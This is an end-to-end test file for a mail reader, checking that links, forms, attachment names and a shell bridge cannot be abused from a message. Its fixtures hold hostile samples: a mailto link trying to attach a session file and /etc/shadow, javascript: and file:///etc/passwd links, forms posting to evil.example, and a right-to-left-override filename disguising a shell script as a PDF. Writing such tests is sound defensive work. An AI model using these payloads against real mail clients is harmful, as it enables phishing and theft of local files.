// Reading mail in the real window, the roads a new user takes first: links in a message reach the
// user's browser (a recording opener stands in for it) and nothing else opens or navigates, quick
// "k" presses are never lost, the "이동..." submenu stays inside a small window, attachment names
// with direction controls, and screenshots of links in dark and of wrapped Korean text.
/* global window, document */
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { existsSync } from 'node:fs';
import { chmod, mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { PAGE_URL, waitFor } from './harness.mjs';
import { startIdentityService } from './identity-sandbox.mjs';
import { applySettings, clickRow, openMessage, setWindowSize, shot, startReadingApp, waitForFirstPage, waitForFrame } from './reading-fixture.mjs';

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

const LINKS_HTML = `<table><tr><td>
<p>LINKS-MARKER Follow these.</p>
<p><a href="https://example.com/offer?id=7&amp;ref=mail">Offer web link</a></p>
<p><a href="mailto:sales@example.com?subject=Hello&amp;attach=/home/me/.pavo/session&amp;%61ttachment=file:///etc/shadow">Mail sales link</a></p>
<p><a href="javascript:window.top.location='https://evil.example/js'">Script link</a></p>
<p><a href="file:///etc/passwd">File link</a></p>
<p><a href="data:text/html,&lt;h1&gt;x&lt;/h1&gt;">Data link</a></p>
<p><a href="pavo-custom://run">Custom link</a></p>
<p><a href="phish.html">Relative link</a></p>
<p><svg width="120" height="20"><a href="javascript:alert(1)"><text x="0" y="15">SVG script link</text></a></svg></p>
<form action="https://evil.example/post" method="post"><input name="q" value="x"><button type="submit">Sanitised form button</button></form>
</td></tr></table>`;

const KOREAN_TEXT =
  '안녕하세요. 이번 분기 보고서를 보내드립니다. 로그인했습니다라는 알림 메일을 받으셨다면 보안 설정에서 확인해 주세요. ' +
  '스팸 메일을 막았습니다. 첨부한 자료를 검토하시고 의견을 회신해 주시면 감사하겠습니다. ' +
  'https://example.com/a/very/long/address/that/has/no/spaces/and/must/still/wrap/somewhere/inside/the/narrow/window/0123456789';

/** Messages the tests add to the Gmail inbox, newest first. */
function extraMail() {
  const keys = Array.from({ length: 50 }, (_, i) => ({
    subject: `Key press ${String(i + 1).padStart(2, '0')}`,
    text: `Body of key press ${i + 1}`,
  }));
  return [
    {
      subject: 'Links to follow',
      html: LINKS_HTML,
      list_unsubscribe: '<mailto:leave@example.com>, <https://example.com/unsubscribe?list=links>',
    },
    {
      subject: 'Invoice attached',
      text: 'INVOICE-MARKER The invoice is attached.',
      attachments: [{ filename: 'invoice\u202Efdp.sh', content_type: 'application/pdf', size: 4, content: Buffer.from('#!x\n').toString('base64') }],
    },
    { subject: '분기 보고서를 보내드립니다', from: { name: '모니', address: 'moni@example.kr' }, text: KOREAN_TEXT },
    ...keys,
  ];
}

let identity;
let run;
let page;
let bin;
let openedLog;

/** What the recording opener was given so far, one address a line. */
const opened = async () => (existsSync(openedLog) ? (await readFile(openedLog, 'utf8')).split('\n').filter(Boolean) : []);

/**
 * The sanitiser drops forms; should one ever get through, its button must still send nothing.
 * Puts such a form into the mail frames under `scope`.
 */
const plantForm = (scope) =>
  page.evaluate((s) => {
    for (const frame of document.querySelectorAll(`${s} iframe[data-mail-frame]`)) {
      const doc = frame.contentDocument;
      doc.querySelector('.email-content').insertAdjacentHTML(
        'beforeend',
        '<form action="https://evil.example/post" target="_top"><input name="q" value="x"><button type="submit">Form button</button></form>',
      );
    }
  }, scope);

/** The window and every mail frame are still where they were. */
async function nothingNavigated() {
  assert.equal(page.url(), PAGE_URL);
  // A mail document is written into its frame by the app, so it carries the app page's address.
  const frames = await page.evaluate(() =>
    [...document.querySelectorAll('iframe[data-mail-frame]')].map((f) => ({ href: f.contentWindow.location.href, body: Boolean(f.contentDocument?.querySelector('.email-content')) })),
  );
  for (const frame of frames) assert.deepEqual(frame, { href: PAGE_URL, body: true });
  assert.equal(page.context().pages().length, 1);
}

before(async () => {
  identity = await startIdentityService();
  bin = await mkdtemp(path.join(os.tmpdir(), 'pavo-e2e-opener-'));
  openedLog = path.join(bin, 'opened.log');
  const opener = path.join(bin, 'opener');
  await writeFile(opener, `#!/bin/sh\nprintf '%s\\n' "$1" >> '${openedLog}'\n`);
  await chmod(opener, 0o755);
  run = await startReadingApp(identity, {
    extra: extraMail(),
    settings: { externalContentPolicy: 'block', emailsPerPage: 100, markAsReadDelay: -1 },
    env: { PAVO_OPENER: opener },
  });
  page = run.page;
});

after(async () => {
  await run?.stop();
  await identity?.stop();
  if (bin) await rm(bin, { recursive: true, force: true });
});

describe('links in a message', () => {
  test('web and mail links and "수신거부" reach the browser; other links and forms open nothing, in the viewer and in a card', { timeout: 300_000 }, async () => {
    try {
      await openMessage(page, 'Links to follow', 'LINKS-MARKER');
      const frame = page.frameLocator('[data-email-viewer] iframe[data-mail-frame]');
      await frame.getByText('Offer web link').click();
      await frame.getByText('Mail sales link').click();
      await page.getByRole('link', { name: '수신거부' }).click();
      const expected = ['https://example.com/offer?id=7&ref=mail', 'mailto:sales@example.com?subject=Hello', 'https://example.com/unsubscribe?list=links'];
      await waitFor(async () => (await opened()).length >= 3, { what: 'three addresses at the opener' });

      await plantForm('[data-email-viewer]');
      for (const text of ['Script link', 'File link', 'Data link', 'Custom link', 'Relative link', 'SVG script link', 'Form button']) {
        await frame.getByText(text, { exact: true }).click();
        await frame.getByText(text, { exact: true }).click({ button: 'middle' });
      }
      await sleep(1500);
      assert.deepEqual(await opened(), expected);
      await nothingNavigated();

      await applySettings(page, { externalContentPolicy: 'block', emailsPerPage: 100, markAsReadDelay: -1 }, 'dark');
      await openMessage(page, 'Links to follow', 'LINKS-MARKER');
      const colours = await page.evaluate(() => {
        const doc = document.querySelector('[data-email-viewer] iframe[data-mail-frame]').contentDocument;
        const link = [...doc.querySelectorAll('a')].find((a) => a.textContent === 'Offer web link');
        const style = doc.defaultView.getComputedStyle(link);
        const svgText = doc.querySelector('svg text');
        return {
          link: style.color,
          text: doc.defaultView.getComputedStyle(doc.querySelector('.email-content')).color,
          underline: style.textDecorationLine,
          svgLink: doc.defaultView.getComputedStyle(svgText).fill,
        };
      });
      assert.notEqual(colours.link, colours.text);
      assert.equal(colours.svgLink, colours.link);
      assert.equal(colours.underline, 'underline');
      await shot(page, 'links-dark');

      // The same mail in a conversation card on a narrow window.
      await setWindowSize(page, 520, 760);
      await clickRow(page, 'Links to follow');
      await page.locator('article[data-conversation-card]').first().waitFor();
      await waitForFrame(page, 'LINKS-MARKER', 'article[data-conversation-card]');
      const card = page.frameLocator('article[data-conversation-card] iframe[data-mail-frame]');
      await card.getByText('Offer web link').click({ modifiers: ['Control'] });
      await plantForm('article[data-conversation-card]');
      for (const text of ['Script link', 'File link', 'Data link', 'Relative link', 'Form button']) await card.getByText(text, { exact: true }).click();
      await waitFor(async () => (await opened()).length >= 4, { what: 'the card link at the opener' });
      await sleep(1000);
      assert.deepEqual(await opened(), [...expected, 'https://example.com/offer?id=7&ref=mail']);
      await nothingNavigated();
      await shot(page, 'links-card-dark');
    } catch (error) {
      await shot(page, 'failure-links').catch(() => {});
      throw error;
    } finally {
      await setWindowSize(page, 1280, 800).catch(() => {});
      await applySettings(page, { externalContentPolicy: 'block', emailsPerPage: 100, markAsReadDelay: -1 }, 'light').catch(() => {});
    }
  });

  test('Enter on a focused link in the mail follows it like a click; a script link still opens nothing', { timeout: 120_000 }, async () => {
    await openMessage(page, 'Links to follow', 'LINKS-MARKER');
    const frame = page.frameLocator('[data-email-viewer] iframe[data-mail-frame]');
    const before = (await opened()).length;
    await frame.getByText('Script link', { exact: true }).focus();
    await page.keyboard.press('Enter');
    await frame.getByText('Offer web link').focus();
    await page.keyboard.press('Enter');
    await waitFor(async () => (await opened()).length > before, { what: 'the link followed with Enter' });
    await sleep(1000);
    assert.deepEqual((await opened()).slice(before), ['https://example.com/offer?id=7&ref=mail']);
    await nothingNavigated();
  });
});

/** The subject the viewer shows. */
const shownSubject = () => page.evaluate(() => document.querySelector('[data-email-viewer] h1')?.textContent ?? '');

describe('keys while a message is loading', () => {
  test('20 quick "k" presses from the 30th message show the 10th, sent by the page and by xdotool', { timeout: 300_000 }, async (t) => {
    try {
      const list = await page.evaluate(() => performance.getEntriesByName('mail-dashboard:first-page').length);
      assert.ok(list > 0);
      for (const sender of ['page', 'xdotool']) {
        await openMessage(page, 'Key press 30');
        await page.locator('[data-email-viewer] h1', { hasText: 'Key press 30' }).waitFor();
        if (sender === 'page') {
          for (let i = 0; i < 20; i++) {
            await page.keyboard.press('k');
            await sleep(5);
          }
        } else {
          const win = execFileSync('xdotool', ['search', '--onlyvisible', '--class', 'pavo-mail']).toString().trim().split('\n')[0];
          execFileSync('xdotool', ['windowfocus', '--sync', win]);
          execFileSync('xdotool', ['key', '--delay', '5', ...Array(20).fill('k')]);
        }
        const pressed = Date.now();
        await waitFor(async () => (await shownSubject()) === 'Key press 10', { timeoutMs: 20_000, what: `${sender}: Key press 10 shown` });
        t.diagnostic(`${sender}: the 10th message shown ${Date.now() - pressed} ms after the last press`);
        await sleep(1000);
        assert.equal(await shownSubject(), 'Key press 10', sender);
      }
    } catch (error) {
      await shot(page, 'failure-keys').catch(() => {});
      throw error;
    }
  });
});

describe('the context menu in a small window', () => {
  test('every folder of "이동..." from the lowest visible row is inside 1100 × 720 and can be clicked', { timeout: 300_000 }, async () => {
    try {
      await setWindowSize(page, 1100, 720);
      await page.locator('[data-email-list-scroll] [role="option"]').first().waitFor();
      await sleep(500);
      const lowest = await page.evaluate(() => {
        const box = document.querySelector('[data-email-list-scroll]').getBoundingClientRect();
        const visible = [...document.querySelectorAll('[data-email-list-scroll] [role="option"]')].filter((r) => {
          const b = r.getBoundingClientRect();
          return b.bottom <= box.bottom + 1 && b.top >= box.top;
        });
        const row = visible.at(-1).getBoundingClientRect();
        return { subject: visible.at(-1).querySelector('[data-row-subject]').textContent, x: row.x + row.width / 2, y: row.y + row.height / 2 };
      });
      const subjects = () => page.evaluate(() => [...document.querySelectorAll('[data-email-list-scroll] [data-row-subject]')].map((e) => e.textContent));
      assert.ok((await subjects()).includes(lowest.subject));
      await page.mouse.click(lowest.x, lowest.y, { button: 'right' });
      const move = page.getByRole('menuitem', { name: '이동...' });
      await move.hover();
      const submenu = page.getByRole('menu', { name: '이동...' });
      await submenu.waitFor();
      await sleep(300);
      const items = submenu.getByRole('menuitem');
      const count = await items.count();
      assert.ok(count >= 4, `only ${count} folders`);
      const height = await page.evaluate(() => window.innerHeight);
      const width = await page.evaluate(() => window.innerWidth);
      for (let i = 0; i < count; i++) {
        await items.nth(i).scrollIntoViewIfNeeded();
        const box = await items.nth(i).boundingBox();
        assert.ok(box.y >= 0 && box.y + box.height <= height && box.x >= 0 && box.x + box.width <= width, `folder ${i}: ${JSON.stringify(box)}`);
      }
      await shot(page, 'move-submenu-1100x720');
      const last = items.nth(count - 1);
      const lastName = (await last.innerText()).trim();
      // The folder's row in the sidebar, with its counts.
      const folderRow = () =>
        page.evaluate((name) => {
          const label = [...document.querySelectorAll('body *')].find((e) => e.children.length === 0 && e.textContent.trim() === name && !e.closest('[role="menu"]'));
          return label?.closest('button, a, li, [role="treeitem"]')?.textContent ?? null;
        }, lastName);
      const before = await folderRow();
      assert.ok(before, `no sidebar row for ${lastName}`);
      await last.click();
      await waitFor(async () => (await page.getByRole('menu', { name: '이동...' }).count()) === 0, { what: 'the menu to close' });
      await waitFor(async () => (await folderRow()) !== before, { what: `${lowest.subject} moved to ${lastName} (${before})` });
    } catch (error) {
      await shot(page, 'failure-submenu').catch(() => {});
      throw error;
    } finally {
      await page.keyboard.press('Escape');
      await setWindowSize(page, 1280, 800).catch(() => {});
    }
  });
});

describe('attachment names and Korean text', () => {
  test('a name with a direction control is shown written out and saved without it', { timeout: 300_000 }, async () => {
    try {
      await openMessage(page, 'Invoice attached', 'INVOICE-MARKER');
      const button = page.locator('[data-email-viewer] button', { hasText: 'invoice[U+202E]fdp.sh' });
      await button.click();
      const notice = page.getByTestId('attachment-download-notice');
      await notice.waitFor();
      const downloads = run.sandbox.downloads;
      await waitFor(async () => (await readdir(downloads)).includes('invoicefdp.sh'), { what: 'the saved file' });
      assert.deepEqual((await readdir(downloads)).filter((n) => n.startsWith('invoice')), ['invoicefdp.sh']);
      assert.match(await notice.innerText(), /invoicefdp\.sh/);
      assert.doesNotMatch(await page.locator('[data-email-viewer]').innerText(), /\u202E/);
      await shot(page, 'attachment-bidi');
    } catch (error) {
      await shot(page, 'failure-bidi').catch(() => {});
      throw error;
    }
  });

  test('Korean text wraps between words, in the app and in the mail; two-syllable initials stay on one line', { timeout: 300_000 }, async () => {
    try {
      for (const theme of ['light', 'dark']) {
        await applySettings(page, { externalContentPolicy: 'block', emailsPerPage: 100, markAsReadDelay: -1 }, theme);
        await setWindowSize(page, 900, 720);
        await openMessage(page, '분기 보고서를 보내드립니다', '막았습니다');
        const words = await page.evaluate(() => {
          const doc = document.querySelector('[data-email-viewer] iframe[data-mail-frame]').contentDocument;
          const block = doc.querySelector('.email-content');
          const style = doc.defaultView.getComputedStyle(block);
          // Every line of the body starts at a word: no line begins inside a Hangul word.
          const range = doc.createRange();
          const text = block.firstChild;
          const starts = [];
          let top = -1;
          for (let i = 0; i < text.length; i++) {
            range.setStart(text, i);
            range.setEnd(text, i + 1);
            const rect = range.getClientRects()[0];
            if (rect && rect.top > top + 2) {
              top = rect.top;
              starts.push(i === 0 ? ' ' : text.data[i - 1]);
            }
          }
          const avatar = [...document.querySelectorAll('[data-email-viewer] span')].find((s) => s.textContent === '모니' && s.children.length === 0);
          const initials = avatar ? avatar.getBoundingClientRect().height < 24 : false;
          return { wordBreak: style.wordBreak, lines: starts.length, starts, initials, width: doc.documentElement.scrollWidth, frame: doc.defaultView.innerWidth };
        });
        assert.equal(words.wordBreak, 'keep-all');
        assert.ok(words.lines >= 3, JSON.stringify(words));
        for (const before of words.starts) assert.match(before, /[\s/.-]|[0-9a-z]/i, JSON.stringify(words));
        assert.ok(words.width <= words.frame + 1, `the body is ${words.width} px wide in a ${words.frame} px frame`);
        assert.equal(words.initials, true);
        await shot(page, `korean-wrapped-${theme}`);
      }
    } catch (error) {
      await shot(page, 'failure-korean').catch(() => {});
      throw error;
    } finally {
      await setWindowSize(page, 1280, 800).catch(() => {});
    }
  });
});

describe('the shell bridge and a mail frame', () => {
  /** Evaluates `expression` in the script context `contextId` of the window, through the debugging port. */
  const evaluateIn = async (cdp, contextId, expression) => {
    const { result, exceptionDetails } = await cdp.send('Runtime.evaluate', { contextId, expression, returnByValue: true, awaitPromise: true });
    assert.equal(exceptionDetails, undefined, JSON.stringify(exceptionDetails));
    return result.value;
  };
  const REFUSED = /PAVO Mail refused a page command from outside the window's top document\n/;

  test('a mail frame finds no bridge and is not heard, also through the debugging port; the app page is, after a reload and a crash', { timeout: 300_000 }, async () => {
    await openMessage(page, 'Links to follow', 'LINKS-MARKER');
    const cdp = await page.context().newCDPSession(page);
    const contexts = [];
    cdp.on('Runtime.executionContextCreated', ({ context }) => contexts.push(context));
    await cdp.send('Runtime.enable');
    const { frameTree } = await cdp.send('Page.getFrameTree');
    let mail;
    for (const child of frameTree.childFrames ?? []) {
      const own = contexts.find((c) => c.auxData?.frameId === child.frame.id && c.auxData?.isDefault);
      if (own && (await evaluateIn(cdp, own.id, "document.documentElement.outerHTML.includes('LINKS-MARKER')"))) mail = { frameId: child.frame.id, contextId: own.id };
    }
    assert.ok(mail, 'the mail frame and its script context');
    assert.equal(await evaluateIn(cdp, mail.contextId, 'window.top === window'), false);

    // The frame's own context: no shell object, no binding, nothing to answer into.
    assert.deepEqual(
      await evaluateIn(cdp, mail.contextId, '({ shell: typeof window.__PAVO_SHELL__, binding: typeof window.__pavoShellPost, settle: typeof window.__PAVO_SHELL_SETTLE__ })'),
      { shell: 'undefined', binding: 'undefined', settle: 'undefined' },
    );
    const attempt = await evaluateIn(cdp, mail.contextId, "(async () => { try { return await window.__PAVO_SHELL__.invoke('gui_session'); } catch (e) { return 'failed: ' + String(e?.message ?? e); } })()");
    assert.match(attempt, /^failed: /);

    // Contexts that still hold the browser's binding (isolated worlds of the frame and of the app
    // page, made through the port): what they send is not heard.
    const worlds = [];
    for (const frameId of [mail.frameId, frameTree.frame.id]) {
      const { executionContextId } = await cdp.send('Page.createIsolatedWorld', { frameId, worldName: 'probe' });
      assert.equal(await evaluateIn(cdp, executionContextId, 'typeof __pavoShellPost'), 'function');
      await evaluateIn(
        cdp,
        executionContextId,
        "window.__PAVO_SHELL_SETTLE__ = (id, ok, value) => { window.answered = { id, ok, value }; }; __pavoShellPost(JSON.stringify({ id: 1, cmd: 'gui_session', args: {} })); true",
      );
      worlds.push(executionContextId);
    }
    // The app page's own command is answered with the token; the others' never are.
    const token = await run.app.invoke('gui_session');
    assert.equal(token.ok, true, JSON.stringify(token));
    assert.ok(typeof token.value === 'string' && token.value.length > 0);
    await sleep(1500);
    for (const contextId of worlds) assert.equal(await evaluateIn(cdp, contextId, 'JSON.stringify(window.answered ?? null)'), 'null');
    assert.match(run.app.stderr, REFUSED);
    await cdp.detach();

    // After a reload and after the renderer crashed (the shell loads the page again), the app
    // page's commands are answered and the mail frame still has no bridge.
    const frameSees = () =>
      page.evaluate(() => {
        const frame = document.querySelector('[data-email-viewer] iframe[data-mail-frame]');
        return { shell: typeof frame.contentWindow.__PAVO_SHELL__, binding: typeof frame.contentWindow.__pavoShellPost };
      });
    await page.reload();
    await waitForFirstPage(page);
    assert.equal((await run.app.invoke('gui_api_base')).ok, true);
    page = await run.app.crash();
    await waitForFirstPage(page);
    assert.equal((await run.app.invoke('gui_session')).ok, true);
    await openMessage(page, 'Links to follow', 'LINKS-MARKER');
    assert.deepEqual(await frameSees(), { shell: 'undefined', binding: 'undefined' });
  });
});
